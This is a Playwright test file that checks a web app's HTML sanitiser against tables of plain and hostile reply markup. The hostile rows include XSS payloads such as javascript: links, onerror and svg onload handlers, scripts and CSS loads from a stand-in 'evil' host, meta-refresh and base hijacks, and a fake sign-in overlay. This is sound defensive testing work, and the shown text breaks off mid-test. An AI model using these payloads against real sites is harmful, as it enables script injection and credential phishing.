/*
 * Feeds a table of plain and hostile markup through each door in DOORS and checks what the page
 * then holds, draws, runs, loads and opens. For each row, inspect examines the shown element
 * inside the browser and fires events at what it holds, and aftermath then collects the side
 * effects, so the two must run in that order. Both work with the window.open recorder that
 * beforeEach installs before the app's own scripts. Three further tests compare the exact HTML a
 * news summary keeps, make real clicks on links, and hold the markup helper's quick ways against
 * its sanitiser on tens of thousands of values.
 */
import type { Locator, Page } from '@playwright/test';
import { writeFileSync } from 'node:fs';
import { resolve } from 'node:path';
import { build, type Rolldown } from 'vite';
import { demoData } from '../../server/demo/index.ts';
import { expect, MEMBER, PATHS, test } from './fixtures.ts';
import { DOORS } from './markup-doors.ts';
import { TEST_ORIGINS } from './origins.ts';

// Where hostile markup points: the services' own host, which the pages may reach.
const EVIL = `${TEST_ORIGINS.http}/evil`;

/**
 * Only label and markup are required, and an expectation left out is not checked, with one
 * exception: an address that a tap opens is reported unless opens lists it, so a row without opens
 * still fails when something opens. Labels key the report of problems, so two rows with one label
 * would hide each other's faults. A selector in keeps is met by a single match, and shows need
 * only be part of the element's text.
 */
interface Row {
  label: string;
  markup: string;
  /** Markup that the sanitiser must change or the stylesheet contain: it never takes the simple way. */
  hostile?: true;
  /** Selectors that match inside the element that shows the markup. */
  keeps?: string[];
  /** Text that is drawn. */
  shows?: string;
  /** Addresses that taps on its links hand on: web pages to the in-app browser, mail to the mail app. */
  opens?: string[];
}

/** `inner` inside `depth` elements opened by `open`, each closed again. */
const nest = (open: string, depth: number, inner: string) =>
  `<${open}>`.repeat(depth) +
  inner +
  open
    .split('><')
    .reverse()
    .map((tag) => `</${tag.split(' ')[0]}>`)
    .join('')
    .repeat(depth);

/**
 * Most doors put all these rows into one page at once, so a row can disturb its neighbours, and
 * the page's width is measured for all of them together. The first row that makes the page
 * navigate ends the run for the rows after it. Addresses that must not be loaded need "/evil" or
 * "evil." in them, because the request listener recognises them by that alone.
 */
const ROWS: Row[] = [
  {
    label: 'formatting',
    markup:
      '<b>b</b><strong>s</strong><i>i</i><em>e</em><u>u</u><s>x</s><small>m</small><big>g</big><sub>1</sub><sup>2</sup><code>c</code>',
    keeps: ['b', 'strong', 'i', 'em', 'u', 's', 'small', 'big', 'sub', 'sup', 'code'],
    shows: 'bsieuxmg12c',
  },
  {
    label: 'blocks',
    markup:
      '<p>p</p><div>d</div><h3>h</h3><h6>k</h6><ul><li>u</li></ul><ol><li>o</li></ol><dl><dt>t</dt><dd>e</dd></dl><hr><blockquote>q</blockquote><pre>  r</pre>',
    keeps: ['p', 'div', 'h3', 'h6', 'ul > li', 'ol > li', 'dl > dt', 'dl > dd', 'hr', 'blockquote', 'pre'],
    shows: 'pdhkuoteq  r',
  },
  {
    label: 'a simple table',
    markup:
      '<table><caption>c</caption><thead><tr><th>h</th></tr></thead><tbody><tr><td colspan="2" rowspan="1">d</td></tr></tbody><tfoot><tr><td>f</td></tr></tfoot></table>',
    keeps: ['table > caption', 'thead th', 'tbody td[colspan="2"][rowspan="1"]', 'tfoot td'],
    shows: 'chdf',
  },
  {
    label: 'text styles',
    markup:
      '<span style="color: red; background-color: yellow; font-weight: bold; font-style: italic; font-size: 18px; text-decoration: underline; text-align: center">t</span>',
    keeps: ['[style*="color: red"]', '[style*="yellow"]', '[style*="bold"]', '[style*="italic"]'].concat([
      '[style*="18px"]',
      '[style*="underline"]',
      '[style*="center"]',
    ]),
    shows: 't',
  },
  {
    label: 'character references',
    markup: 'Mar&iacute;a &amp; Jos&eacute; &lt;3 &#x41;',
    shows: 'María & José <3 A',
  },
  {
    label: 'web and mail links',
    markup:
      '<a href="https://u.edu/x?a=1&amp;b=2">w</a> <a href="mailto:a@u.edu?subject=Hola">m</a> <a href="HTTP://U.EDU/Y" title="t">y</a>',
    keeps: [
      'a[href="https://u.edu/x?a=1&b=2"]',
      'a[href="mailto:a@u.edu?subject=Hola"]',
      'a[href="http://u.edu/Y"][title="t"]',
    ],
    opens: ['https://u.edu/x?a=1&b=2', 'mailto:a@u.edu?subject=Hola', 'http://u.edu/Y'],
  },
  {
    label: 'an overlay over the app with a fake sign-in',
    hostile: true,
    markup: `<div style="position: fixed; inset: 0; z-index: 2147483647; width: 100vw; height: 100vh; background: white"><a href="${EVIL}/acceso.html" style="position: absolute; top: 40%; margin-top: -900px">Inicie sesión de nuevo</a></div>`,
    keeps: ['div', `a[href="${EVIL}/acceso.html"]`],
    shows: 'Inicie sesión de nuevo',
    opens: [`${EVIL}/acceso.html`],
  },
  {
    label: "the app's own classes and ids",
    hostile: true,
    markup: '<div class="toggle-frame" id="progressbar"><span class="topbar" id="content">c</span></div>',
    keeps: ['div:not([class]):not([id]) > span:not([class]):not([id])'],
    shows: 'c',
  },
  {
    label: 'an escaped url',
    hostile: true,
    markup: `<span style="background: u\\72l(${EVIL}/esc1.png); color: blue">e</span><span style="background-image: u\\72 l(${EVIL}/esc2.png)">f</span><span style="list-style: \\75rl(${EVIL}/esc3.png)">g</span>`,
    keeps: ['span[style*="blue"]'],
    shows: 'efg',
  },
  {
    label: 'other properties that load',
    hostile: true,
    markup: `<ul><li style="list-style-image: url(${EVIL}/li.png)">l</li></ul><span style="cursor: url(${EVIL}/cur.png), auto; border-image: url(${EVIL}/bi.png) 30; mask-image: url(${EVIL}/m.png); background-image: image-set(url(${EVIL}/is.png) 1x)">c</span><div style="content: url(${EVIL}/ct.png)">d</div>`,
    shows: 'lcd',
  },
  {
    label: 'expression and bindings',
    hostile: true,
    markup: `<span style="width: expression(window.__pwned=1); behavior: url(${EVIL}/b.htc); -moz-binding: url(${EVIL}/x.xml#x); color: green">x</span>`,
    keeps: ['span[style*="green"]'],
    shows: 'x',
  },
  {
    label: '@import and style sheets',
    hostile: true,
    markup: `<style>@import url(${EVIL}/imp.css); body { display: none }</style><span style="@import url(${EVIL}/imp2.css); color: red">i</span><link rel="stylesheet" href="${EVIL}/l.css">`,
    keeps: ['span[style*="red"]'],
    shows: 'i',
  },
  {
    label: 'substitutions that fall back to a load',
    hostile: true,
    markup: `<span style="color: var(--x, url(${EVIL}/var1.png)); background-color: v\\61r(--y, url(${EVIL}/var2.png)); --z: url(${EVIL}/var3.png); background-image: var(--z)">v</span>`,
    shows: 'v',
  },
  {
    label: 'javascript links, also ones that name http: or mailto: further on',
    hostile: true,
    markup:
      '<a href="javascript:window.__pwned=1">j</a><a href=" JaVaScRiPt:window.__pwned=2">k</a><a href="java&#x09;script:window.__pwned=3">l</a>' +
      '<a href="javascript:window.__pwned=4//http://u.edu/">m</a><a href="javascript:window.__pwned=5//mailto:a@u.edu">n</a><a href="javascript://https://u.edu/%0Awindow.__pwned=6">o</a>',
    keeps: ['a:not([href])'],
    shows: 'jklmno',
    opens: [],
  },
  {
    label: 'data, file, other schemes and relative links, also ones that name http: or mailto: further on',
    hostile: true,
    markup:
      '<a href="data:text/html,<script>window.__pwned=7</script>">d</a><a href="tel:123">t</a><a href="vbscript:x">v</a><a href="file:///etc/passwd">f</a>' +
      '<a href="login.html">r</a><a href="//evil.tesmora.test/x">p</a><a href="#top">h</a>' +
      '<a href="tel:1//http://u.edu/">x</a><a href="sms:1?body=mailto:a@u.edu">y</a><a href="app.html?next=https://u.edu/">z</a>',
    keeps: ['a:not([href])'],
    shows: 'dtvfrphxyz',
    opens: [],
  },
  {
    label: 'svg and mathml',
    hostile: true,
    markup: `<svg onload="window.__pwned=8"><script>window.__pwned=9</script><image href="${EVIL}/svg.png"/><a href="javascript:window.__pwned=10"><text>s</text></a><animate attributeName="href" to="javascript:window.__pwned=11"/></svg><math><mi xlink:href="javascript:window.__pwned=12">m</mi></math>ok`,
    shows: 'ok',
    opens: [],
  },
  {
    label: 'event handlers',
    hostile: true,
    markup: `<b onclick="window.__pwned=13" onmouseover="window.__pwned=14">b</b><img src="${EVIL}/img.png" onerror="window.__pwned=15"><p tabindex="0" autofocus onfocus="window.__pwned=16">p</p><details open ontoggle="window.__pwned=17"><summary>s</summary></details>`,
    keeps: ['b', 'p'],
    shows: 'bps',
  },
  {
    label: 'scripts',
    hostile: true,
    markup: `a<script>window.__pwned=18</script><script src="${EVIL}/s.js"></script>b`,
    shows: 'ab',
  },
  {
    label: 'frames, forms, objects and media',
    hostile: true,
    markup:
      `<iframe src="${EVIL}/f.html"></iframe><form action="${EVIL}/form"><input name="p" value="v"><button formaction="javascript:window.__pwned=19">enviar</button></form>` +
      `<object data="${EVIL}/o.swf"></object><embed src="${EVIL}/e.swf"><video src="${EVIL}/v.mp4" poster="${EVIL}/p.png"></video><audio src="${EVIL}/a.mp3"></audio>` +
      `<picture><source srcset="${EVIL}/s.png"><img srcset="${EVIL}/s2.png 1x"></picture><input type="image" src="${EVIL}/i.png">ok`,
    shows: 'enviarok',
  },
  {
    label: 'documents in disguise',
    hostile: true,
    markup: `<meta http-equiv="refresh" content="0; url=${EVIL}/meta.html"><base href="${EVIL}/"><a href="x.html">x</a>`,
    keeps: ['a:not([href])'],
    shows: 'x',
    opens: [],
  },
  {
    label: 'nested and broken tags',
    hostile: true,
    markup:
      '<b>open<div></b>x</div><<script>y</script>><!--><img src=x onerror=window.__pwned=20>-->' +
      '<select><template><img src=x onerror=window.__pwned=21></template></select>' +
      '<a href="https://u.edu/a"><a href="javascript:window.__pwned=22">in</a></a><table><td><style>*{display:none}</style></td></table><i>unclosed',
    keeps: ['b', 'div', 'table td', 'i'],
    shows: 'openx<>-->inunclosed',
    opens: ['https://u.edu/a'],
  },
  {
    label: 'a tag hidden in an attribute of a noscript',
    hostile: true,
    markup: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=23>"></noscript>',
  },
  {
    label: 'link attributes that leave the page',
    hostile: true,
    markup: `<a href="https://u.edu/t" target="_top" rel="opener" ping="${EVIL}/ping" download style="position: fixed; top: 0">t</a>`,
    keeps: ['a[href="https://u.edu/t"]:not([target]):not([ping]):not([download])'],
    shows: 't',
    opens: ['https://u.edu/t'],
  },
  {
    label: 'shorthands that carry a load',
    hostile: true,
    markup: `<p style="font: bold 12px serif; background: #eee url(${EVIL}/bg.png) fixed">f</p>`,
    keeps: ['p[style*="bold"][style*="12px"][style*="background-color"]'],
    shows: 'f',
  },
  {
    label: 'sizes from calc, the viewport and attributes',
    hostile: true,
    markup:
      '<span style="font-size: calc(1px * 1e6)">W</span><span style="font-size: 90vh">H</span><span style="font-size: 50vw">V</span>' +
      '<span title="900" style="font-size: attr(title px, 900px)">A</span><span style="font-size: max(2em, 900px)">M</span>',
    shows: 'WHVAM',
  },
  {
    label: 'sizes far above the text around them',
    hostile: true,
    markup:
      '<span style="font: 400px serif">F</span><b style="font-size: 5em">E</b><i style="font-size: 300%">P</i>' +
      '<u style="font-size: xxx-large">K</u><s style="font-size: 60px">X</s>',
    shows: 'FEPKX',
  },
  {
    label: 'forty nested big',
    hostile: true,
    markup: nest('big', 40, 'B'),
    shows: 'B',
  },
  {
    label: 'headings, relative sizes and shrinking tags nested deep',
    hostile: true,
    markup:
      nest('h1><span', 10, 'H') +
      nest('span style="font-size: 1.9em"', 40, 'E') +
      nest('span style="font-size: larger"', 40, 'L') +
      nest('small', 40, 's') +
      nest('sub', 40, 'b') +
      nest('sup', 40, 'p'),
    shows: 'HELsbp',
  },
  {
    label: 'a preformatted line of 4000 characters',
    hostile: true,
    markup: `<pre>${'x'.repeat(4000)}</pre>`,
    shows: 'x'.repeat(4000),
  },
  {
    label: 'a word of 5000 characters',
    hostile: true,
    markup: 'W'.repeat(5000),
    shows: 'W'.repeat(5000),
  },
  {
    label: 'spans of a thousand columns and all the rows',
    hostile: true,
    markup:
      '<table><tr><td colspan="1000">c</td><td rowspan="65534">r</td></tr><tr><td>a</td><td>b</td><td colspan="999">d</td></tr></table>',
    keeps: ['td[colspan="16"]', 'td[rowspan="16"]'],
    shows: 'crabd',
  },
  {
    label: 'a decoration 3000 px thick and as far off',
    hostile: true,
    markup:
      '<span style="text-decoration: underline 3000px red; text-underline-offset: 3000px; text-decoration-thickness: 3000px">d</span>',
    keeps: ['span[style*="underline"]'],
    shows: 'd',
  },
  {
    label: 'quotes, lists and tables nested forty deep',
    hostile: true,
    markup:
      nest('blockquote', 40, 'q') +
      nest('ul><li', 40, 'l') +
      nest('dl><dd', 40, 'd') +
      nest('table><tr><td', 40, 't'),
    shows: 'qldt',
  },
];

// What may stay of reply markup, whatever door it took.
const POLICY = {
  tags: 'b strong i em u s small big sub sup code br span a p div h1 h2 h3 h4 h5 h6 ul ol li dl dt dd hr blockquote pre table caption thead tbody tfoot tr th td'.split(
    ' ',
  ),
  attrs: ['href', 'title', 'dir', 'lang', 'style', 'colspan', 'rowspan'],
  styles: [
    'color',
    'background-color',
    'font-weight',
    'font-style',
    'font-size',
    'text-decoration-line',
    'text-decoration-style',
    'text-decoration-color',
    'text-align',
  ],
  /** The most columns or rows a reply cell spans. */
  span: 16,
};
/**
 * The policy is handed to inspect as an argument of evaluate, which serialises it on the way to
 * the browser. It must therefore stay plain data: arrays, strings and numbers, with no functions
 * or references to this module.
 */
type Policy = typeof POLICY;

/**
 * Inside the shown element: what is kept beyond the policy, what is not drawn in the flow, and
 * then every element hovered, focused and clicked; last, whether a tap at the side-menu control
 * still reaches it.
 */
function inspect(root: Element, { policy, keeps, own }: { policy: Policy; keeps: string[]; own: string }) {
  // Inside, since only this function's own text reaches the page.
  /**
   * Where the shown element's content is drawn: within its box (unless the box cuts it off), the box within whatever cuts off or frames it,
   * text no larger than twice the box's (or the largest size keyword) nor smaller than half, and
   * no taller than its text needs at that size.
   */
  function outgrows(root: Element, elements: Element[]): string[] {
    const faults: string[] = [];
    const content = document.getElementById('content')!;
    let box = root as HTMLElement;
    // An inline element, or one with display contents, has no block of its own to measure against,
    // so the climb goes on to the first ancestor that lays out a box. For a shown link inside a
    // card, for example, the frame is that of the block around the link.
    while (['inline', 'contents'].includes(getComputedStyle(box).display)) box = box.parentElement!;
    const frame = box.getBoundingClientRect();
    // A range over the contents measures what is really drawn, including parts that spill out of
    // the element, which the element's own rectangle would leave out.
    const range = document.createRange();
    range.selectNodeContents(root);
    const drawn = range.getBoundingClientRect();
    const style = getComputedStyle(box);
    // A box that hides or scrolls its overflow cannot spill sideways, so only a visible one is
    // judged here. One pixel of slack absorbs fractional layout: with a right edge at 310, content
    // that reaches 311 passes and 312 is a fault.
    if (style.overflowX === 'visible' && (drawn.left < frame.left - 1 || drawn.right > frame.right + 1))
      faults.push(`drawn ${Math.round(drawn.width)} px wide in a box of ${Math.round(frame.width)} px`);
    // The nearest ancestor that cuts off or scrolls; a scroller of its own (the weekly grid's) is
    // wider than the phone by design.
    let holder = box.parentElement!;
    // The climb ends at the content element even if nothing on the way cuts off, so the loop
    // relies on the shown element lying inside it. Otherwise it would run past the root of the
    // document and fail on a null parent.
    while (holder !== content && getComputedStyle(holder).overflowX === 'visible')
      holder = holder.parentElement!;
    // Whether the holder scrolls decides if the box may be wider than it. The content element is
    // left out on purpose, since its edge is taken to be the screen's and a box beyond that edge
    // is a fault.
    const scrolls = holder !== content && ['auto', 'scroll'].includes(getComputedStyle(holder).overflowX);
    const limit = holder === content ? { left: 0, right: innerWidth } : holder.getBoundingClientRect();
    if (!scrolls && (frame.left < limit.left - 1 || frame.right > limit.right + 1))
      faults.push(`its box reaches ${Math.round(frame.left)} to ${Math.round(frame.right)} px`);
    const around = parseFloat(getComputedStyle(root).fontSize);
    // The bounds follow the text size of the shown element. At 16 px they are 7 and 36.8, the
    // latter from 16 times 2.3; at 12 px they are 6 and 32, because half the size falls below 7
    // and 27.6 falls below 32.
    const [smallest, largest] = [Math.min(7, around / 2), Math.max(32, around * 2.3)];
    const sizes = elements.map((el) => parseFloat(getComputedStyle(el).fontSize));
    // The element's own size is among the values, so markup without any elements, such as one long
    // word, still gives finite numbers here instead of the infinities that an empty minimum and
    // maximum return.
    const [least, most] = [Math.min(around, ...sizes), Math.max(around, ...sizes)];
    if (most > largest + 0.5 || least < smallest - 0.5)
      faults.push(`text drawn from ${Math.round(least)} to ${Math.round(most)} px in a box of ${around} px`);
    // From here an upper bound on the height is built, generous on purpose: every line is taken to
    // be set at the largest permitted size with one and a half line spacing. At 16 px that is 36.8
    // times 1.5, or 55.2 px a line.
    const line = largest * 1.5;
    // Each element that is not inline, and each line break, may start a line of its own, so it
    // earns one more line in the bound.
    const lines = elements.filter(
      (el) => getComputedStyle(el).display !== 'inline' || el.localName === 'br',
    ).length;
    const letters = root.textContent?.length ?? 0;
    // Each letter counts as wide as the largest permitted size, and two lines are added for
    // margins and rounding. Ten letters at 16 px in a 300 px box give 368 / 300, rounded up to 2
    // lines, plus 2, so 4 lines of 55.2 px, about 221 px. The floor of 1 on the width keeps a
    // collapsed box from dividing by zero.
    const tallest = line * (Math.ceil((letters * largest) / Math.max(frame.width, 1)) + lines + 2);
    if (drawn.height > tallest)
      faults.push(`drawn ${Math.round(drawn.height)} px high, at most ${Math.round(tallest)}`);
    return [...new Set(faults)];
  }

  const faults: string[] = [];
  // The list is a fixed snapshot taken before the events are fired, so elements that a handler
  // adds or removes do not change what is walked below.
  const elements = [...root.querySelectorAll('*')];
  // The app's own elements are exempt from the policy checks and from the events, since tapping
  // the mail link in a class-list entry would be recorded as an address the row does not expect.
  // They still count in the measurements of outgrows.
  const mine = new Set(own ? root.querySelectorAll(own) : []);
  for (const el of elements.filter((e) => !mine.has(e))) {
    const tag = el.localName;
    if (!policy.tags.includes(tag)) faults.push(`kept <${tag}>`);
    for (const { name } of el.attributes)
      if (!policy.attrs.includes(name)) faults.push(`kept ${tag}[${name}]`);
    // Iterating a style declaration yields longhand names, whatever shorthand the markup used.
    // That is why the policy lists text-decoration-line and background-color rather than the
    // shorthands. An element without a style object yields nothing.
    for (const p of (el as HTMLElement).style ?? [])
      if (!policy.styles.includes(p)) faults.push(`kept ${tag} ${p}`);
    const href = el.getAttribute('href');
    // The attribute is read as written, not as the resolved href property. A relative link would
    // resolve to the page's own http address and pass, whereas its raw text has no scheme and is
    // reported. A link stripped of its href gives null and is accepted.
    if (href !== null && !/^(?:https?|mailto):/.test(href)) faults.push(`kept ${tag} href ${href}`);
    const { position } = getComputedStyle(el);
    if (position !== 'static') faults.push(`${tag} drawn ${position}`);
    // These properties hold the span the browser applies, after its own clamping and defaults, so
    // a cell without the attributes counts as 1. The larger of the two is compared: 16 passes and
    // 17 is a fault.
    if (el instanceof HTMLTableCellElement && Math.max(el.colSpan, el.rowSpan) > policy.span)
      faults.push(`kept ${tag} spanning ${Math.max(el.colSpan, el.rowSpan)}`);
  }
  faults.push(...outgrows(root, elements));
  // Looked up before the events below, so that a tap which alters the page cannot make a selector
  // appear or vanish.
  const missing = keeps.filter((selector) => root.querySelector(selector) === null);
  // Events are dispatched straight at the elements because a real pointer would miss whatever is
  // covered, clipped or outside the screen. They do not bubble, which is the constructor's
  // default, so a click on something inside a link does not set off the link's own default action
  // a second time. That matters because opens is compared with its repetitions.
  for (const el of elements.filter((e) => !mine.has(e))) {
    el.dispatchEvent(new MouseEvent('mouseover', { cancelable: true }));
    el.dispatchEvent(new FocusEvent('focus'));
    el.dispatchEvent(new MouseEvent('click', { cancelable: true }));
  }
  // Scrolling back to the top makes the next test independent of where earlier rows or events left
  // the content, so an overlay in the markup is judged from the same position each time.
  document.getElementById('content')!.scrollTop = 0;
  const toggle = document.querySelector('.topbar .toggle')!;
  const box = toggle.getBoundingClientRect();
  // The browser is asked which element lies topmost at the middle of the control. That has to be
  // the control or something inside it; an overlay from the markup would be returned instead, and
  // null means that the point lies outside the screen.
  const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
  if (!hit || !toggle.contains(hit)) faults.push(`the side-menu control is covered by <${hit?.localName}>`);
  // Left on the window as the last step, this mark disappears if one of the clicks above replaces
  // the document. aftermath reads it to tell the same page from a fresh load of the same address,
  // which the URL alone would not show.
  (window as { __sameDocument?: boolean }).__sameDocument = true;
  return { faults, missing, text: root.textContent ?? '' };
}

/** What happened around the app page since the last look: runs, loads, windows and mails. */
async function aftermath(page: Page, loads: string[], mails: string[]) {
  // Requests, navigations and error handlers follow the clicks asynchronously, so without this
  // pause they could be missed or be charged to the next row.
  await page.waitForTimeout(100);
  const seen = await page
    .evaluate(() => {
      // The recorder is emptied as it is read, so each row answers for its own windows. The
      // __pwned value is not reset, so once a script has set it, later rows of the same page
      // report it too; the first row that names it is the one to look at.
      const w = window as unknown as { __pwned?: unknown; __sameDocument?: boolean; __opened: unknown[][] };
      return { pwned: w.__pwned, sameDocument: w.__sameDocument === true, opened: w.__opened.splice(0) };
    })
    .catch(() => ({ pwned: undefined, sameDocument: false, opened: [] as unknown[][] }));
  // The two arrays belong to the test and are filled by its request listener. Emptying them in
  // place, instead of assigning new ones, keeps the listener writing to the arrays that are read
  // here. If a navigation made the evaluation above fail, the fallback reports a lost document and
  // this line still returns the loads.
  return { ...seen, url: page.url(), loads: loads.splice(0), mails: mails.splice(0) };
}

// The pages' own policy is set aside, so that the sanitiser alone stands between reply markup and
// what it could run or load.
test.use({ bypassCSP: true });

// An init script runs in each new document ahead of the page's scripts, so the app finds the
// recorder in place of window.open from the start. Calls are kept with all their arguments, since
// target and features are checked too, and no real window opens. Each document begins with an
// empty list.
test.beforeEach(async ({ page }) => {
  await page.addInitScript(() => {
    const opened: unknown[][] = [];
    Object.assign(window, { __opened: opened });
    window.open = (...args: unknown[]) => {
      opened.push(args);
      return null;
    };
  });
});

// One test per door, so a failure names the way in, while all rows share that test's page loads.
for (const door of DOORS) {
  test(`reply markup through the ${door.name}: nothing runs, loads, covers or leaves the page`, async ({
    page,
    open,
    svc,
    alerts,
  }) => {
    test.setTimeout(60_000);
    const loads: string[] = [];
    const mails: string[] = [];
    // A mailto navigation shows up as a request and not as a window.open call, so mail taps are
    // gathered here and joined with the opened windows further down. Web links that taps hand on
    // go through the recorder and cause no request, so an address in loads means that the markup
    // itself fetched something.
    page.on('request', (r) => {
      if (/\/evil|evil\./.test(r.url())) loads.push(r.url());
      if (r.url().startsWith('mailto:')) mails.push(r.url());
    });
    // Faults are collected by row label and asserted once after the loop, so a single run shows
    // every failing row and not just the first.
    const problems: Record<string, unknown> = {};
    let i = 0;
    // The door is a generator and goes on only when the body asks for the next element. Doors that
    // reuse one element, such as a heading, replace its content at that moment, so everything
    // about a row must be awaited before the loop continues.
    for await (const shown of door.show(
      { page, open, svc },
      ROWS.map((r) => r.markup),
    ) as AsyncGenerator<Locator>) {
      const row = ROWS[i++];
      const whole = door.whole !== false;
      // The function travels to the browser as text, so it can use only its arguments and what it
      // defines itself. For a door that crops the value the selectors are left out, because the
      // elements they look for may be cut away; the policy and layout checks still apply.
      const { faults, missing, text } = await shown.evaluate(inspect, {
        policy: POLICY,
        keeps: whole ? (row.keeps ?? []) : [],
        own: door.own ?? '',
      });
      const after = await aftermath(page, loads, mails);
      const opened = after.opened.map(([url]) => url as string).concat(after.mails);
      // Each entry turns one kind of evidence into a readable fault. Opened addresses are compared
      // as sorted lists, so order is ignored but a repeated opening counts: with one address in
      // opens, the same address opened twice is a fault. A window must also have been asked for
      // with exactly three arguments, the target "_blank" and an empty features string.
      const wrong = [
        ...faults,
        ...missing.map((s) => `lost ${s}`),
        ...(after.pwned !== undefined ? [`ran ${String(after.pwned)}`] : []),
        ...after.loads.map((u) => `loaded ${u}`),
        ...(after.sameDocument && after.url.endsWith('/app.html') ? [] : [`left the page for ${after.url}`]),
        ...after.opened
          .filter((args) => args.length !== 3 || args[1] !== '_blank' || args[2] !== '')
          .map((a) => `opened ${JSON.stringify(a)}`),
        ...(whole && row.shows !== undefined && !text.includes(row.shows)
          ? [`drew ${JSON.stringify(text)}`]
          : []),
        ...(row.opens !== undefined &&
        whole &&
        JSON.stringify([...opened].sort()) !== JSON.stringify([...row.opens].sort())
          ? [`taps opened ${JSON.stringify(opened)}`]
          : []),
        ...opened.filter((u) => !(row.opens ?? []).includes(u)).map((u) => `a tap opened ${u}`),
      ];
      if (wrong.length) problems[row.label] = [...new Set(wrong)];
      if (!after.sameDocument) break; // the app page is gone, and the rows after it with it
    }
    // All the rows stand in the page at once: the page's width is theirs together.
    const width = await page.evaluate(() =>
      Math.max(document.getElementById('content')!.scrollWidth, document.documentElement.scrollWidth),
    );
    // Content can widen either the scrolling content element or the document itself, so the larger
    // of the two is held against the screen.
    if (width > page.viewportSize()!.width) problems['all rows together'] = `widened the page to ${width} px`;
    expect(problems).toEqual({});
    // Without this count a door that yields too few elements, or none, would pass with an empty
    // list of problems.
    expect(i).toBe(ROWS.length);
    expect(alerts).toEqual([]);
  });
}

// The exact markup that the news summary keeps of each case.
const cases = [
  [
    'bold and italics',
    '<b>b</b><strong>s</strong><i>i</i><em>e</em>',
    '<b>b</b><strong>s</strong><i>i</i><em>e</em>',
  ],
  [
    'line breaks, paragraphs and spans, without the classes that would bring the app’s own styles',
    'a<br>b<p>c</p><span class="x">d</span>',
    'a<br>b<p>c</p><span>d</span>',
  ],
  ['character references', 'Mar&iacute;a &amp; Jos&eacute; &lt;3', 'María &amp; José &lt;3'],
  [
    'web and mail links',
    '<a href="https://u.edu/x?a=1&amp;b=2">w</a><a href="mailto:a@u.edu">m</a>',
    '<a href="https://u.edu/x?a=1&amp;b=2">w</a><a href="mailto:a@u.edu">m</a>',
  ],
  ['scripts', 'a<script>window.__pwned = 1</script>b', 'ab'],
  [
    'event handlers',
    '<b onclick="window.__pwned=1" onmouseover="x()">b</b><img src=x onerror="window.__pwned=1">',
    '<b>b</b>',
  ],
  [
    'javascript, data and other links',
    '<a href="javascript:window.__pwned=1">j</a><a href=" JaVaScRiPt:x">k</a><a href="data:text/html,x">d</a><a href="tel:1">t</a>',
    '<a>j</a><a>k</a><a>d</a><a>t</a>',
  ],
  [
    'styles: text formatting stays, as the browser reads it, and the rest goes',
    '<span style="background:url(https://evil.test/p.png)">u</span><span style="color: red">c</span><span style="FONT-WEIGHT:700;position:fixed;top:0">w</span>',
    '<span>u</span><span style="color: red">c</span><span style="font-weight: 700;">w</span>',
  ],
  [
    'frames, forms, objects and svg',
    '<iframe src="https://evil.test"></iframe><form action="https://evil.test"><input name=p></form><object data=x></object><svg onload="window.__pwned=1"><circle/></svg>ok',
    'ok',
  ],
  [
    'sizes: a keyword or a length near the text stays, and anything computed or far from it goes',
    '<span style="font-size: 2em">a</span><span style="font-size: x-large">b</span><span style="font-size: calc(1px * 1e6)">c</span>' +
      '<span style="font-size: 10vw; color: red">d</span><span style="font: 40px serif">e</span><span style="font-size: 12pt">f</span>',
    '<span style="font-size: 2em">a</span><span style="font-size: x-large">b</span><span>c</span>' +
      '<span style="color: red;">d</span><span style="font-style: normal; font-weight: normal;">e</span><span style="font-size: 12pt">f</span>',
  ],
  [
    'size tags compound up to about twice the text, and one that would go further becomes a span',
    '<big><big><big><big><big title="t">x</big></big></big></big></big><h1><span><h1>h</h1></span></h1><sub><sub><sub><sub>s</sub></sub></sub></sub>' +
      '<big style="font-size: 2em"><span style="font-size: 150%">z</span></big>',
    '<big><big><big><big><span title="t">x</span></big></big></big></big><h1><span><span>h</span></span></h1><sub><sub><sub><span>s</span></sub></sub></sub>' +
      '<big style="font-size: 2em"><span>z</span></big>',
  ],
  [
    'spans capped, decoration thickness and offset dropped',
    '<table><tbody><tr><td colspan="1000" rowspan="3">x</td><th rowspan="70000">y</th></tr></tbody></table><span style="text-decoration: underline 3000px red; text-underline-offset: 3000px">d</span>',
    '<table><tbody><tr><td colspan="16" rowspan="3">x</td><th rowspan="16">y</th></tr></tbody></table><span style="text-decoration-line: underline; text-decoration-color: red;">d</span>',
  ],
  [
    'markup that tries to break out',
    '<b>open<div></b>x</div><noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
    '<b>open</b><div><b></b>x</div>',
  ],
] as const;

test('the sanitiser keeps formatting and safe links and drops everything that runs or loads', async ({
  page,
  open,
  svc,
}) => {
  // Filled from before the page opens, because markup that loads something does so as soon as it
  // is inserted.
  const requests: string[] = [];
  page.on('request', (r) => r.url().includes('evil') && requests.push(r.url()));
  svc.reply(PATHS.news, {
    body: {
      name: 'Noticias',
      content: cases.map(([, markup]) => ({ titulo: 't', resumen: markup, link: 'https://u.edu' })),
    },
  });
  await open('app', MEMBER);
  const summaries = page.locator('#contenedornoticias [id="salon"]');
  // Waiting for the full count matters because evaluateAll reads whatever is present at that
  // moment and does not wait for cards still to come.
  await expect(summaries).toHaveCount(cases.length);
  const shown = await summaries.evaluateAll((els) => els.map((e) => e.innerHTML));
  // Both sides are keyed by label so that a mismatch names its case. This needs distinct labels: a
  // repeated one would overwrite the earlier entry on both sides and drop it from the comparison.
  expect(Object.fromEntries(cases.map(([label], i) => [label, shown[i]]))).toEqual(
    Object.fromEntries(cases.map(([label, , kept]) => [label, kept])),
  );
  // An event handler that survived would stay silent until something set it off, so the elements
  // that carried one in the cases are given the event before the flag and the requests are read.
  for (const el of await summaries.locator('b, img').all()) await el.dispatchEvent('mouseover');
  expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
  expect(requests).toEqual([]);
});

test('a tap on a reply link opens a web page in the in-app browser or a mail in the mail app, and only that', async ({
  page,
  open,
  svc,
}) => {
  const mails: string[] = [];
  page.on('request', (r) => r.url().startsWith('mailto:') && mails.push(r.url()));
  svc.reply(PATHS.news, {
    body: {
      name: 'Noticias',
      content: [
        {
          titulo: 'Ver <a href="https://u.edu/titular">el titular</a>',
          resumen:
            '<a href="https://u.edu/p?a=1&amp;b=2">web</a> <a href="mailto:prensa@u.edu">mail</a> <a href="login.html">rel</a> <a href="javascript:window.__pwned=1">js</a>',
          link: 'https://u.edu/noticia',
        },
      ],
    },
  });
  await open('app', MEMBER);
  const card = page.locator('#contenedornoticias > .clase');
  await expect(card).toHaveCount(1);
